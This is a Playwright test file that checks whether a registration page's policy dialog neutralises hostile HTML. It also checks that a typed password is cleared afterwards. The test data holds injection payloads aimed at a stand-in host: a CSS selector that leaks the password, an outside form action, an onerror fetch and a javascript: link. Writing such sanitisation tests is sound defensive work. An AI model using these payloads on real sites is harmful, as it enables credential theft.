import type { Page } from "@playwright/test";
import { expect, expectNoPageErrors, expectShown, test } from "./fixtures";

const REGISTER = '[data-route="/register"]';
const OUTSIDE = "http://outside.invalid";

// A policy text that tries every way to read the page, restyle it, reach an outside address or
// move the app's page: style blocks (the first one the first node) and attributes, forms and
// controls, image maps, frames and plug-ins, handlers, script links, outside pictures.
const HOSTILE = [
  `<style>input[value*="a"]{background:url(${OUTSIDE}/css-a)} .ion-page{display:none}</style>`,
  `<p style="background:url(${OUTSIDE}/style-attribute)">Policy of the firm</p>`,
  `<style>@import url(${OUTSIDE}/import.css); body{background:url(${OUTSIDE}/body)}</style>`,
  `<form action="${OUTSIDE}/form"><input name="password" value="x"><button>Send</button></form>`,
  `<button formaction="${OUTSIDE}/formaction">Reload</button><input type="image" src="${OUTSIDE}/input.png">`,
  `<map name="m"><area href="sms:+900000000" shape="rect" coords="0,0,400,400"></map>`,
  `<img usemap="#m" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" width="300" height="60">`,
  `<iframe src="${OUTSIDE}/frame"></iframe><object data="${OUTSIDE}/object"></object><embed src="${OUTSIDE}/embed">`,
  `<img src="ftp://outside.invalid/p.png" onerror="fetch('${OUTSIDE}/onerror')">`,
  `<video poster="${OUTSIDE}/poster.png"></video><table background="${OUTSIDE}/table.png"><tr><td>cell</td></tr></table>`,
  `<link rel="stylesheet" href="${OUTSIDE}/sheet.css"><meta http-equiv="refresh" content="0;url=${OUTSIDE}/refresh">`,
  `<p><a href="javascript:location.href='${OUTSIDE}/js'">script link</a> <a href="sms:+900000000">sms link</a>`,
  ` <a href="https://example.com/terms" target="_top">the terms</a></p>`,
].join("");

/** Every request the page makes to anything but the app and the stand-in. */
function outsideRequests(page: Page, backendUrl: string): string[] {
  const seen: string[] = [];
  const own = [new URL(backendUrl).origin, new URL(process.env.E2E_BASE_URL ?? "http://127.0.0.1").origin];
  page.on("request", (request) => {
    const url = request.url();
    if (url.startsWith("data:")) return;
    if (!own.includes(new URL(url).origin)) seen.push(url);
  });
  return seen;
}

test("hostile policy text can neither read the typed password nor reach outside or move the app", async ({
  page,
  backend,
}) => {
  await backend.fault({
    path: "Login/GetApplicationPolicies",
    body: {
      hasError: false,
      message: null,
      data: { termsOfUse: HOSTILE, privacyPolicy: HOSTILE, kvkk: HOSTILE },
    },
  });
  const outside = outsideRequests(page, backend.url);
  await page.goto("/");
  await page.locator(".guest-buttons button").first().click();
  await expectShown(page, "/register");
  const start = page.url();
  await page.fill("#register-password", "abcdef1");

  // The firm's row: its links open the policy texts.
  await page
    .locator(`${REGISTER} .register-firm`)
    .getByText(/User Agreement|Kullanıcı Sözleşmesi/)
    .click();
  const dialog = page.getByRole("dialog");
  await expect(dialog).toContainText("Policy of the firm");
  await page.screenshot({ path: "artifacts/backend_html/hostile_policy.png" });
  expect(
    await dialog.evaluate(
      (d) =>
        d.querySelectorAll(
          "style, form, input, button, map, area, iframe, object, embed, video, link, meta, [style], [class]:not(.safe-html):not(.policy-html)",
        ).length,
    ),
  ).toBe(0);

  // Every way of activating a link goes to the link opener; the app's page stays where it is.
  const link = dialog.getByText("the terms");
  await link.click({ timeout: 3000 });
  await link.click({ button: "middle", timeout: 3000 });
  await link.click({ modifiers: ["Control"], timeout: 3000 });
  await link.focus();
  await page.keyboard.press("Enter");
  await dialog.getByText("sms link").click({ timeout: 3000 });
  await dialog.getByText("script link").click({ timeout: 3000 });
  expect(await page.evaluate(() => window.__links?.opened)).toEqual([
    "https://example.com/terms",
    "https://example.com/terms",
    "https://example.com/terms",
    "https://example.com/terms",
  ]);
  expect(page.context().pages()).toHaveLength(1);
  expect(page.url()).toBe(start);

  // The page itself is unchanged: still shown, and its password field holds the text only inside.
  await page.getByRole("button", { name: "close" }).click({ position: { x: 10, y: 150 } });
  await expect(dialog).toHaveCount(0);
  await page.fill("#register-password", "abcdef12");
  await page.fill("#register-passwordRetry", "abcdef12");
  await expect(page.locator(REGISTER)).toBeVisible();
  expect(await page.locator("#register-password").getAttribute("value")).toBeNull();
  expect(await page.locator("#register-password").inputValue()).toBe("abcdef12");
  expect(await page.evaluate(() => document.documentElement.outerHTML.includes("abcdef1"))).toBe(false);
  expect(outside).toEqual([]);
  expectNoPageErrors(page);
});

test("the typed password is gone from the registration page and the user store once it closes", async ({
  page,
}) => {
  await page.goto("/");
  await page.locator(".guest-buttons button").first().click();
  await expectShown(page, "/register");
  await page.fill("#register-password", "Analytical1");
  await page.fill("#register-passwordRetry", "Analytical1");
  expect(await page.evaluate(() => window.__app!.objects.userStore.registerNewPass)).toBe("Analytical1");
  await page.locator(`${REGISTER} .page-app-bar-back`).click();
  await expectShown(page, "home");
  expect(await page.evaluate(() => window.__app!.objects.userStore.registerNewPass)).toBeNull();
  // The drawer's link opens the same page again, without the old password.
  await page.evaluate(() => window.__app!.service.pushNamed("/register"));
  await expectShown(page, "/register");
  await expect(page.locator("#register-password")).toHaveValue("");
  await expect(page.locator("#register-passwordRetry")).toHaveValue("");
});
